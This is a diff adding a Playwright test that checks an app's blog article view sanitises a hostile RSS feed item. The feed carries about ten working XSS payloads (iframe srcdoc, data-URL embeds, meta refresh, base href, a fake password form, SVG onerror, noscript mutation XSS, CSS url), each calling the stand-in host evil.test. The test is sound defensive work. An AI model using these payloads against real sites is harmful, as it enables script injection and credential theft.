@@ -96,6 +96,53 @@ test.describe("the blog's news", () => {
     expect(await frame?.evaluate(() => window.origin)).toBe("null");
   });
 
+  test("an article holding frames, objects, a refresh, a base and a form runs none of them", async ({
+    page,
+    request,
+  }) => {
+    // Each payload, where it ran, would reach this host.
+    const evil: string[] = [];
+    await page.route("https://evil.test/**", (route) => {
+      evil.push(route.request().url());
+      return route.fulfill({ status: 204, body: "" });
+    });
+    const ran = (n: number) => `<script>new Image().src='https://evil.test/ran-${n}'</script>`;
+    const payloads = [
+      `<iframe srcdoc="${ran(1).replace(/"/g, "&quot;").replace(/</g, "&lt;")}"></iframe>`,
+      `<iframe src="data:text/html,${encodeURIComponent(ran(2))}"></iframe>`,
+      `<embed src="data:text/html,${encodeURIComponent(ran(3))}">`,
+      `<object data="data:text/html,${encodeURIComponent(ran(4))}"></object>`,
+      '<meta http-equiv="refresh" content="0;url=https://evil.test/refresh">',
+      '<base href="https://evil.test/"><img src="base.png" alt="">',
+      '<form action="https://evil.test/form" method="post"><input type="password" name="p"><button>Accedi</button></form>',
+      '<svg><image href="x" onerror="new Image().src=\'https://evil.test/svg\'"></image></svg>',
+      "<noscript><p title=\"</noscript><img src=x onerror=new Image().src='https://evil.test/mx'>\"></p></noscript>",
+      '<p style="background:url(https://evil.test/css)">Testo sicuro</p>',
+    ];
+    const esc = (text: string) => text.replace(/&/g, "&amp;").replace(/</g, "&lt;").replace(/>/g, "&gt;");
+    const feed = `<?xml version="1.0"?><rss version="2.0" xmlns:content="http://purl.org/rss/1.0/modules/content/"><channel>
+<item><pubDate>Thu, 05 Mar 2026 10:00:00 +0100</pubDate><title>Articolo ostile</title><description>x</description>
+<content:encoded>${esc(payloads.join("\n"))}</content:encoded></item></channel></rss>`;
+    await sandboxControl(request).fault({
+      path: "/sito/blog/rss/",
+      kind: "status",
+      status: 200,
+      body: feed,
+      count: 1,
+    });
+    await openNews(page);
+    await page.getByTestId("news.entry.0").click();
+    const article = page.frameLocator('[data-testid="newsDetail.article.frame"]');
+    await expect(article.getByText("Testo sicuro")).toBeVisible();
+    await expect(
+      article.locator("iframe, embed, object, meta, base, form, input, svg, noscript"),
+    ).toHaveCount(0);
+    // Only the app and its article's frame: no frame of the article's own.
+    expect(page.frames()).toHaveLength(2);
+    await expect(page.getByTestId("newsDetail.article")).toBeVisible();
+    expect(evil).toEqual([]);
+  });
+
   test("a link to the venue's site goes to the system, and the article stays", async ({ page }) => {
     const opened = await recordOpenedUrls(page);
     await openNews(page);
